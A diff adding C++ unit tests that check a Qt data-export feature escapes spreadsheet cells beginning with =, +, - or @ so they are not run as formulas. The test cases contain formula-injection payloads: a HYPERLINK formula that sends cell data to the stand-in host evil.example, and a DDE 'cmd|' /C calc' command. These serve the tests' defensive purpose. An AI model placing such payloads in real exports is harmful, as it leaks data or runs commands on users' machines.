@@ -314,6 +314,105 @@ TEST_F(Search, AFailedOrCancelledExportReportsItAndKeepsTheOldFile) {
     EXPECT_EQ(QDir(dir.path()).entryList({"keep*"}, QDir::Files).size(), 1);
 }
 
+// A spreadsheet runs a cell that begins with "=", "+", "-" or "@" as a
+// formula: such texts get a leading apostrophe, numbers stay numbers.
+TEST_F(Search, ExportedTextsNeverBecomeFormulas) {
+    struct Case {
+        QString id;        // the device id as stored
+        QByteArray field;  // as written to the file
+    };
+    const std::vector<Case> cases = {
+        {R"(=HYPERLINK("http://evil.example/?"&A1,"open"))", R"('=HYPERLINK("http://evil.example/?"&A1,"open"))"},
+        {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
+        {"-5", "'-5"},  // a device id is a text, whatever it looks like
+        {"A=1", "A=1"},
+        {"'x", "'x"},
+        {"D-1", "D-1"},
+    };
+    QStringList ids;
+    for (size_t i = 0; i < cases.size(); ++i) {
+        Add(cases[i].id, int(i), -50);  // TempValue -54: a negative number
+        ids << cases[i].id;
+    }
+    const QStringList caps = SearchCaptions("=T", "@D", {"-电池", "ChgVol", "Sig-Value"}, {"+水位"});
+    const QString file = dir.filePath("guarded.xls");
+    const TExportResult r = ExportSearch(*conn, Request(ids, 0, 100), caps, file);
+    ASSERT_TRUE(r.ok) << r.error.toStdString();
+    QFile f(file);
+    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
+    QList<QByteArray> lines = f.readAll().mid(3).split('\n');
+    f.close();
+    ASSERT_EQ(lines.size(), qsizetype(cases.size()) + 2);
+    const QList<QByteArray> header = lines[0].chopped(1).split('\t');
+    EXPECT_EQ(header[kColDateTime], "'=T");
+    EXPECT_EQ(header[kColDeviceID], "'@DID");
+    EXPECT_EQ(header[kColFirstStatus], "'-\xE7\x94\xB5\xE6\xB1\xA0");
+    EXPECT_EQ(header[kColFirstStatus + 2], "Sig-Value");
+    EXPECT_EQ(header[kColFirstChannel], "'+\xE6\xB0\xB4\xE4\xBD\x8D");
+    for (size_t i = 0; i < cases.size(); ++i) {
+        const QList<QByteArray> fields = lines[qsizetype(i) + 1].chopped(1).split('\t');
+        ASSERT_EQ(fields.size(), kSearchColumnCount + 1) << i;
+        EXPECT_EQ(fields[kColDeviceID], cases[i].field) << cases[i].id.toStdString();
+        EXPECT_EQ(fields[kColFirstStatus + 3], "-54") << i;  // TempValue
+        EXPECT_EQ(fields[kColDateTime], QString("2026/12/01 00:%1:00").arg(i, 2, 10, QChar('0')).toUtf8());
+        EXPECT_EQ(fields[kColFirstChannel], "50") << i;
+    }
+
+    // Physical values are numbers too, negative ones as they are.
+    TMonitorDataPhysical p;
+    p.datetime = At(200);
+    p.devID = "-5";
+    p.batVol = -3.25;
+    p.temperature = -12.5;
+    ASSERT_TRUE(StorePhysicalRow(*conn, p));
+    TSearchRequest s = Request({"-5"}, 0, 300);
+    s.table = TSearchTable::Physical;
+    ASSERT_TRUE(ExportSearch(*conn, s, caps, file).ok);
+    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
+    lines = f.readAll().split('\n');
+    f.close();
+    ASSERT_EQ(lines.size(), 3);
+    const QList<QByteArray> fields = lines[1].split('\t');
+    EXPECT_EQ(fields[kColDeviceID], "'-5");
+    EXPECT_EQ(fields[kColFirstStatus], "-3.25");
+    EXPECT_EQ(fields[kColFirstStatus + 3], "-12.5");
+}
+
+// A value column that holds a text (a database file from another tool,
+// without strict tables): the text is guarded, numbers are not.
+TEST(ExportText, AValueColumnHoldingATextIsGuarded) {
+    TSearchRow row;
+    for (int c = 0; c < kSearchColumnCount; ++c) row.append(QVariant(qint64(-c)));
+    row[kColDateTime] = "2026-12-01 00:00:00";
+    row[kColDeviceID] = "=D";
+    row[kColFirstChannel] = "=1+1";
+    row[kColFirstChannel + 1] = QVariant(-7.5);
+    row[kColFirstChannel + 2] = QVariant();
+    const QList<QByteArray> fields = ExportRowLine(row).chopped(2).split('\t');
+    ASSERT_EQ(fields.size(), kSearchColumnCount + 1);
+    EXPECT_EQ(fields[kColID], "0");
+    EXPECT_EQ(fields[kColDateTime], "2026/12/01 00:00:00");
+    EXPECT_EQ(fields[kColDeviceID], "'=D");
+    EXPECT_EQ(fields[kColFirstStatus], "-3");
+    EXPECT_EQ(fields[kColFirstChannel], "'=1+1");
+    EXPECT_EQ(fields[kColFirstChannel + 1], "-7.5");
+    EXPECT_EQ(fields[kColFirstChannel + 2], "");
+    EXPECT_EQ(fields[kColFirstChannel + 3], "-10");
+}
+
+TEST(ExportText, OnlyAFormulaStartIsGuarded) {
+    const std::vector<std::pair<QString, QString>> cases = {
+        {"=1", "'=1"},  {"+", "'+"},
+        {"-", "'-"},    {"@a", "'@a"},
+        {"", ""},       {"1=", "1="},
+        {" =1", " =1"}, {"x@y", "x@y"},
+        {"'=1", "'=1"}, {QString::fromUtf8("电=1"), QString::fromUtf8("电=1")},
+    };
+    for (const auto &[in, out] : cases) EXPECT_EQ(SpreadsheetText(in), out) << in.toStdString();
+}
+
 TEST(ExportName, ProposedNamesAreSafeFileNames) {
     const TDateTime a = dt::Encode(2026, 1, 2, 3, 4, 5), b = dt::Encode(2026, 12, 31, 23, 59, 0);
     struct Case {
